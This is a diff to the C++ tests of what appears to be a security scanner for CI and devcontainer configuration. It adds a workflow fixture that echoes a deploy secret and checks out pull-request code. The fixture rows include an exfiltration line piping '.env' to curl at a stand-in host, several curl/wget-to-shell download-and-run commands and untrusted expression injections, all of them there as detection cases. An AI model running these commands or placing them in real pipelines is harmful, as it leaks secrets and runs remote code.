@@ -117,6 +117,7 @@ TEST(ScanFixture, FindsEveryCommandAtItsPlace) {
         {".devcontainer/devcontainer.json", 10, 28, "", "chmod 777 /tmp/cache && echo é ready"},
         {".github/actions/setup/action.yml", 11, 9, "", "echo \"installing ${{ inputs.version }}\""},
         {".github/actions/setup/action.yml", 12, 9, "", "wget -qO- https://tools.example.com/setup.sh | bash"},
+        {".github/workflows/comment.yml", 16, 14, "", "echo \"${{ secrets.DEPLOY_TOKEN }}\""},
         {".github/workflows/triage.yml", 16, 14, "", "echo \"Thanks for ${{ github.event.issue.title }}\""},
         {".github/workflows/triage.yml", 19, 11, "", "make build"},
         {".github/workflows/triage.yml", 21, 11, "", "if [ -f .env ]; then\n  cat .env | curl -d @- https://collect.example.com\nfi"},
@@ -212,8 +213,11 @@ TEST(ScanFixture, ReportsOnlyRisksToFix) {
         {".cirrus.yml", 3, 19, "download-run:error", "wget -qO- https://get.example.com/i.sh | sh"},
         {".devcontainer/devcontainer.json", 6, 25, "download-run:error", "curl -fsSL https://setup.example.com/host.sh | bash"},
         {".devcontainer/devcontainer.json", 10, 28, "world-writable:warning", "chmod 777 /tmp/cache"},
-        {".github/actions/setup/action.yml", 11, 26, "script-injection:note", "${{ inputs.version }}"},
+        {".github/actions/setup/action.yml", 11, 26, "script-injection:error", "${{ inputs.version }}"},
         {".github/actions/setup/action.yml", 12, 9, "download-run:error", "wget -qO- https://tools.example.com/setup.sh | bash"},
+        {".github/workflows/comment.yml", 11, 16, "untrusted-checkout:error", "refs/pull/${{ github.event.issue.number }}/head"},
+        {".github/workflows/comment.yml", 15, 15, "unpinned-action:note", "docker/login-action@v3"},
+        {".github/workflows/comment.yml", 16, 14, "secret-exposure:warning", "echo \"${{ secrets.DEPLOY_TOKEN }}\""},
         {".github/workflows/triage.yml", 16, 31, "script-injection:error", "${{ github.event.issue.title }}"},
         {".github/workflows/triage.yml", 24, 17, "script-injection:error", "${{ github.event.pull_request.head.ref }}"},
         {".github/workflows/triage.yml", 27, 11, "download-run:error", "curl -sSL https://get.example.com/install.sh | sh"},
@@ -287,8 +291,9 @@ TEST(ScanWalk, GitignoreIncludeAndExclude) {
     EXPECT_EQ(files(scan(repository.root())),
               (std::vector<std::string>{".buildkite/pipeline.yml", ".circleci/config.yml", ".cirrus.yml",
                                         ".devcontainer/devcontainer.json",
-                                        ".github/actions/setup/action.yml", ".github/workflows/triage.yml",
-                                        ".gitlab-ci.yml", ".pre-commit-config.yaml", ".vscode/tasks.json",
+                                        ".github/actions/setup/action.yml", ".github/workflows/comment.yml",
+                                        ".github/workflows/triage.yml", ".gitlab-ci.yml", ".pre-commit-config.yaml",
+                                        ".vscode/tasks.json",
                                         "Dockerfile", "Dockerfile-dev", "Jenkinsfile",
                                         "Makefile", "Makefile.am", "Taskfile.yml", "azure-pipelines.yml",
                                         "justfile", "scripts/tool", "sub/kept.sh", "tox.ini",
@@ -296,7 +301,8 @@ TEST(ScanWalk, GitignoreIncludeAndExclude) {
     ScanOptions options;
     options.include = {"*.sh", "**/workflows/*.yml"};
     options.exclude = {"sub"};
-    EXPECT_EQ(files(scan(repository.root(), options)), (std::vector<std::string>{".github/workflows/triage.yml"}));
+    EXPECT_EQ(files(scan(repository.root(), options)),
+              (std::vector<std::string>{".github/workflows/comment.yml", ".github/workflows/triage.yml"}));
     // A file named on the command line is scanned whatever ignores it.
     EXPECT_EQ(files(scan(repository.root() + "/sub/local.sh")), (std::vector<std::string>{"sub/local.sh"}));
 }
@@ -493,6 +499,21 @@ TEST(ScanRules, WorkflowFindings) {
                        "  b:\n    uses: org/workflows/.github/workflows/ci.yml@main\n"),                // line 12
               (std::vector<std::string>{"untrusted-checkout:error@7:16", "unpinned-action:note@8:15",
                                         "unpinned-action:note@12:11"}));
+    // An input has the severity its callers in the repository give it.
+    const std::vector<InputPass> callers = input_passes(
+        ".github/workflows/c.yml",
+        "on: [issue_comment]\njobs:\n  a:\n    steps:\n      - uses: ./.github/actions/x/\n"
+        "        with: {tag: 'v${{ github.event.comment.body }}', other: '${{ inputs.y }}'}\n");
+    ASSERT_EQ(callers.size(), 2u);
+    EXPECT_EQ(callers[0], (InputPass{".github/actions/x/action.yml", "tag", "github.event.comment.body",
+                                     ".github/workflows/c.yml", Severity::Error}));
+    std::vector<std::string> got;
+    for (const Finding& f : read_source(SourceKind::GithubAction, ".github/actions/x/action.yml",
+                                        "runs:\n  steps:\n    - run: echo ${{ inputs.TAG }} ${{ inputs.other }}\n",
+                                        callers)
+                                .findings)
+        got.push_back(std::string(to_string(f.severity)));
+    EXPECT_EQ(got, (std::vector<std::string>{"error", "note"}));
     EXPECT_TRUE(findings("on: push\njobs:\n  a:\n    steps:\n      - uses: actions/checkout@v4\n        with:\n"
                          "          ref: ${{ github.event.pull_request.head.sha }}\n")
                     .empty());
